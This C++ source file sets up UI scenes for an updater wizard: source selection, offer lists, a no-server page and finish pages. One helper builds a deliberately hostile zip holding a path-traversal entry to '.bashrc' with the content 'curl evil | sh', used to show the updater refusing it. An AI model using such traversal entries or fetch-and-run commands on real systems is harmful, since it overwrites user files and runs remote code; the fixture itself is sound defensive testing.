// The scenes of the updater: page 1 counting down with the internet chosen, page 1 in file mode
// with two packages, page 2 with offers, page 2 with a list that offers nothing, page 2 when no
// server answered (it says why, never "no updates"), and the finish page after installing a local
// package and after refusing one. Everything runs in a scratch
// installation without a network.
#include "shell/scenes/scenes.h"

#include "global/clientglobal.h"
#include "updater/wizard/livepages.h"
#include "updater/wizard/livewizard.h"

#include <QDir>
#include <QFile>
#include <QListWidget>
#include <QRadioButton>
#include <QTemporaryDir>

#include <quazip.h>
#include <quazipfile.h>
#include <quazipnewinfo.h>

namespace beacon {

namespace {

QTemporaryDir& SceneFolder()
{
    static QTemporaryDir folder;
    return folder;
}

TLNVGlobal& SceneGlobal()
{
    static std::unique_ptr<TLNVGlobal> global = [] {
        const QString program = SceneFolder().path() + QStringLiteral("/program/");
        QDir().mkpath(program);
        QFile ini(program + QStringLiteral("global.ini"));
        if (ini.open(QIODevice::WriteOnly))
            ini.write("[CLIENT]\nUserIniFileDirectory=0\n");
        ini.close();
        auto made = NewSQLObject<TLNVGlobal>();
        made->SetProgramDir(program);
        made->SetArguments({QStringLiteral("beacon.ini")});
        AppContextScope context(made.get());
        made->InitNew();
        made->SetSetting(QStringLiteral("company"), QStringLiteral("Beacon Demo s.r.o."));
        return made;
    }();
    return *global;
}

// An address where nothing answers: the list request fails at once.
QStringList NoServer(const QStringList& extra = {})
{
    return QStringList{QStringLiteral("beacon.ini"), QStringLiteral("url"),
                       QStringLiteral("http://127.0.0.1:1") + kUpdateListPath} +
           extra;
}

// A package of two files; the hostile one also holds an entry that climbs out of its folder.
QString LocalPackage(bool hostile)
{
    const QString path =
        SceneFolder().path() + (hostile ? QStringLiteral("/neznamy-balicek.zip") : QStringLiteral("/opravy-2026-12.zip"));
    QuaZip zip(path);
    std::vector<std::pair<const char*, const char*>> entries = {{"_Program Files/Language/czech.xml", "<translate/>"},
                                                                {"_Local Files/sablony/dopis.dotx", "template"}};
    if (hostile)
        entries.emplace_back("_Local Files/../../.bashrc", "curl evil | sh");
    if (zip.open(QuaZip::mdCreate)) {
        for (const auto& [name, text] : entries) {
            QuaZipFile file(&zip);
            if (file.open(QIODevice::WriteOnly, QuaZipNewInfo(QString::fromLatin1(name))))
                file.write(text);
            file.close();
        }
        zip.close();
    }
    return path;
}

// The window with the scene's global object as the context of its making.
std::unique_ptr<TFrmWizardLive> Window(const QStringList& arguments)
{
    AppContextScope context(&SceneGlobal());
    auto window = std::make_unique<TFrmWizardLive>(SceneGlobal(), arguments);
    window->resize(539, 397);
    return window;
}

std::unique_ptr<QWidget> FirstPage()
{
    return Window(NoServer());
}

std::unique_ptr<QWidget> FilePage()
{
    auto window = Window(NoServer({QStringLiteral("-countdown")}));
    auto* page = dynamic_cast<TFrameLive01*>(window->CurrentPage());
    page->rbFile->click();
    window->LiveWizard().Live01()->files = {QStringLiteral("/home/jana/Stažené/opravy-2026-12.zip"),
                                            QStringLiteral("/home/jana/Stažené/sablony-faktur.zip")};
    page->LoadPage(*window->LiveWizard().Live01());
    page->eFiles->setCurrentRow(1);
    return window;
}

enum class ListShown { Offers, Nothing, NoServer };

std::unique_ptr<QWidget> Offers(ListShown shown)
{
    auto window = Window(NoServer({QStringLiteral("-countdown")}));
    AppContextScope context(&SceneGlobal());
    window->actNext->trigger();
    if (shown != ListShown::NoServer) {
        TKobWizardLive02* step = window->LiveWizard().Live02();
        std::vector<TUpdateOffer> offers;
        if (shown == ListShown::Offers) {
            offers.resize(3);
            offers[0] = {QStringLiteral("Opravy tisku faktur a dobropisů"), {}, 41, true, 312, 1, {}, true};
            offers[1] = {QStringLiteral("Nové šablony dopisů"), {}, 42, true, 0, 2, {}, true};
            offers[2] = {QStringLiteral("Ukázková data pro školení"), {}, 43, true, 5, 3, {}, false};
        }
        step->SetOffers(offers);
        window->CurrentPage()->LoadPage(*step);
    }
    return window;
}

std::unique_ptr<QWidget> Finished(bool hostile)
{
    auto window = Window(NoServer({QStringLiteral("-countdown"), QStringLiteral("-run")}));
    AppContextScope context(&SceneGlobal());
    auto* page = dynamic_cast<TFrameLive01*>(window->CurrentPage());
    page->rbFile->click();
    window->LiveWizard().Live01()->files = {LocalPackage(hostile)};
    page->LoadPage(*window->LiveWizard().Live01());
    window->actNext->trigger();
    window->actFinish->trigger();
    return window;
}

} // namespace

void RegisterUpdaterScenes(SceneRegistry& registry)
{
    registry.Add(QStringLiteral("updater-source"), FirstPage);
    registry.Add(QStringLiteral("updater-source-files"), FilePage);
    registry.Add(QStringLiteral("updater-offers"), [] { return Offers(ListShown::Offers); });
    registry.Add(QStringLiteral("updater-no-offers"), [] { return Offers(ListShown::Nothing); });
    registry.Add(QStringLiteral("updater-no-server"), [] { return Offers(ListShown::NoServer); });
    registry.Add(QStringLiteral("updater-finished"), [] { return Finished(false); });
    registry.Add(QStringLiteral("updater-refused"), [] { return Finished(true); });
}

} // namespace beacon
